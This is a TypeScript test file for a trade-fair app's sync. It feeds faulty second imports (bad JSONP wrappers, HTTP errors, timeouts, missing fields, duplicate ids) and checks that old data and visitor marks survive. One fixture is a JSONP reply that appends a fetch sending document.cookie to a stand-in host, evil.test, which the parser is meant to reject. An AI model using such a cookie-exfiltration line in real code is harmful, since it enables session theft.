/*
 * Imports a first fair, restarts the app, runs a second import with one fault in it, and checks
 * table by table what survived. Reference snapshots of both fairs are taken once, and after the
 * faulty run every kind must equal one or the other. A kind whose download failed keeps its old
 * rows while the others are replaced; a payload that arrives but cannot be imported leaves all
 * kinds as they were. The visitor's marks must come through unchanged, and a later sound run must
 * import everything.
 */
import { afterEach, beforeAll, beforeEach, describe, expect, it, type MockInstance, vi } from "vitest";
import type { SqlRow } from "../../src/db/index.ts";
import type { MemoryPlatform, MemoryReply } from "../../src/platform/memory/index.ts";
import { loadDatabase } from "../../src/sync/load-database.ts";
import { type FairPayloads, firstFair, nextFair, PAYLOAD_KINDS, type PayloadKind } from "./fair-fixture.ts";
import {
  ALL_IMPORT_FEATURES,
  kindRows,
  markRows,
  restartApp,
  runState,
  runSync,
  serveFair,
  settle,
  startApp,
  writeMarks,
} from "./sync-harness.ts";

type Snapshot = Record<PayloadKind, Record<string, SqlRow[]>>;

/**
 * Starts as an empty object under a cast, so it is a complete Snapshot only once the loop has gone
 * through every payload kind.
 */
async function snapshot(): Promise<Snapshot> {
  const rows = {} as Snapshot;
  for (const kind of PAYLOAD_KINDS) rows[kind] = await kindRows(kind);
  return rows;
}

/** The tables after a clean import of a fair into an empty database. */
async function importedRows(fair: FairPayloads): Promise<Snapshot> {
  // Starting the app anew for each fair keeps rows of one reference import out of the other.
  const device = await startApp(ALL_IMPORT_FEATURES);
  serveFair(device, fair);
  await runSync();
  return snapshot();
}

interface Fault {
  /** What the second run gets from the server. */
  serve(device: MemoryPlatform): void;
  /** The kinds whose previous rows must still be there afterwards; the others are replaced. */
  kept: readonly PayloadKind[] | "all";
  /** What the console says about it. */
  console: RegExp;
  /** The fault needs the clock to move past the download time-out. */
  waits?: number;
  /** The device is offline at the start of the run. */
  offline?: boolean;
}

/**
 * Serves the next fair with the given kinds' answers swapped for faulty ones. With an empty record
 * every answer is sound, which the offline case uses.
 */
const withFault = (faults: Partial<Record<PayloadKind, MemoryReply>>) => (device: MemoryPlatform) =>
  serveFair(device, nextFair(), faults);

/**
 * Spoils the content of an answer that still arrives as a proper reply. The change works on a
 * fresh nextFair, so one case cannot leak into another.
 */
const withPayload = (change: (fair: FairPayloads) => void) => (device: MemoryPlatform) => {
  const fair = nextFair();
  change(fair);
  serveFair(device, fair);
};

/**
 * The patterns run against all logged lines joined by line breaks. Without the m flag, ^ ties a
 * pattern to the very first line, and /^$/ demands that nothing was logged. Ids in the messages
 * come from nextFair: activity 102 and offer 901 exist only there.
 */
const FAULTS: Record<string, Fault> = {
  "an answer that is not JSON": {
    serve: withFault({ exhibitors: { body: (cb) => `${cb}([{"id": 1, name: "Acme"}]);` } }),
    kept: ["exhibitors"],
    console: /exhibitors\/R1\?callback=\? failed: .*not one JSON value/,
  },
  "a wrapper with another callback name": {
    serve: withFault({ listitems: { body: "jQuery1234_5678([]);" } }),
    kept: ["listitems"],
    console: /listitems\/R1\?callback=\?&languageid=en failed: answer is not a call of/,
  },
  "a wrapper with code before the call": {
    serve: withFault({ sessions: { body: (cb) => `document.title = "x"; ${cb}([]);` } }),
    kept: ["sessions"],
    console: /sessions\/R1\?callback=\? failed: answer is not a call of/,
  },
  "a wrapper with code after the call": {
    serve: withFault({
      offers: { body: (cb) => `${cb}([]); fetch("http://evil.test/" + document.cookie);` },
    }),
    kept: ["offers"],
    console: /offers\/R1\?callback=\? failed: .*not one JSON value/,
  },
  "an HTTP 500": {
    serve: withFault({ calendar: { status: 500, body: "Internal server error" } }),
    kept: ["calendar"],
    console: /calendar\/R1\?callback=\? failed: HTTP status 500/,
  },
  "no answer within 20000 ms": {
    serve: withFault({ exhibitors: { hang: true } }),
    kept: ["exhibitors"],
    console: /exhibitors\/R1\?callback=\? failed: no answer within 20000 ms/,
    waits: 20000,
  },
  "an exhibitor without booths": {
    serve: withPayload((fair) => delete fair.exhibitors[1].booths),
    kept: "all",
    console: /exhibitors payload: exhibitor 2 has no "booths" list/,
  },
  "a node without children": {
    serve: withPayload(
      (fair) => delete (fair.listitems[0].children as Record<string, unknown>[])[0].children,
    ),
    kept: "all",
    console: /listitems payload: node 11 has no "children" list/,
  },
  "an activity without events": {
    serve: withPayload((fair) => delete fair.sessions[2].events),
    kept: "all",
    console: /sessions payload: activity 102 has no "events" list/,
  },
  "an offer without a title": {
    serve: withPayload((fair) => delete fair.offers[1].title),
    kept: "all",
    console: /offers payload: offer 901 has no "title" text/,
  },
  "an answer that is a record, not a list": {
    serve: withFault({ sessions: { json: { error: "fair not found" } } }),
    kept: "all",
    console: /sessions payload: expected a list, got an object/,
  },
  "two list items with one id": {
    serve: withPayload((fair) => fair.listitems.push({ id: 11, title: "Pumps again", children: [] })),
    kept: "all",
    console: /^error 19; UNIQUE constraint failed: listitems\.id/,
  },
  "two calendar occurrences with one id": {
    serve: withPayload((fair) =>
      (fair.calendar[0].events as unknown[]).push({ id: 500, starttime: 0, endtime: 0 }),
    ),
    kept: "all",
    console: /^error 19; UNIQUE constraint failed: calendar_events\.id/,
  },
  "the device offline at start": {
    serve: withFault({}),
    kept: "all",
    console: /^$/,
    offline: true,
  },
};

describe("a faulty second run keeps what the visitor had", () => {
  let first: Snapshot;
  let next: Snapshot;
  let errors: MockInstance<typeof console.error>;

  beforeAll(async () => {
    vi.spyOn(console, "error").mockImplementation(() => {});
    // These runs happen before any test, with console.error silenced; the spy is removed so that
    // beforeEach can install the one that counts.
    next = await importedRows(nextFair());
    first = await importedRows(firstFair());
    vi.restoreAllMocks();
  });

  beforeEach(async () => {
    const device = await startApp(ALL_IMPORT_FEATURES);
    serveFair(device, firstFair());
    await runSync();
    await writeMarks();
    // Installed after the first import, so the recorded lines belong to the restarted app's runs
    // alone.
    errors = vi.spyOn(console, "error").mockImplementation(() => {});
  });

  afterEach(() => {
    vi.useRealTimers();
    vi.restoreAllMocks();
  });

  it.each(Object.entries(FAULTS))("on %s", async (_, fault) => {
    const marks = await markRows();
    // Guards the later comparison: if writeMarks had stored nothing, empty tables would equal
    // empty tables and prove nothing.
    expect(marks.favorites).toEqual([{ exhibitor_id: 1 }]);
    // Uses restartApp, not startApp, because the rows and marks of the first run must still be
    // there for the faulty run to spare.
    const device = restartApp();
    fault.serve(device);
    device.network.setOnline(!fault.offline);
    // The clock must be faked before loadDatabase sets its download time-out. Only these two
    // functions are replaced; everything else that waits keeps running in real time.
    if (fault.waits) vi.useFakeTimers({ toFake: ["setTimeout", "clearTimeout"] });
    loadDatabase();
    if (fault.waits) await vi.advanceTimersByTimeAsync(fault.waits);
    await settle();

    const after = await snapshot();
    for (const kind of PAYLOAD_KINDS) {
      const kept = fault.kept === "all" || fault.kept.includes(kind);
      // For a failed exhibitors download, exhibitors must equal the first fair and the other four
      // kinds the next one; the message names the kind that differs.
      expect(after[kind], `${kind} ${kept ? "kept" : "replaced"}`).toEqual(kept ? first[kind] : next[kind]);
    }
    expect(await markRows()).toEqual(marks);
    // Only the first argument of each console.error call is looked at.
    const lines = errors.mock.calls.map((call) => String(call[0]));
    expect(lines.join("\n")).toMatch(fault.console);
    if (fault.offline) expect(device.http.requests).toEqual([]);

    // The app goes on: the next hourly run with a sound answer imports everything.
    vi.useRealTimers();
    device.network.setOnline(true);
    serveFair(device, nextFair());
    await runSync();
    expect(await snapshot()).toEqual(next);
    expect(await markRows()).toEqual(marks);
    expect(runState()).toEqual([true, false]);
  });
});
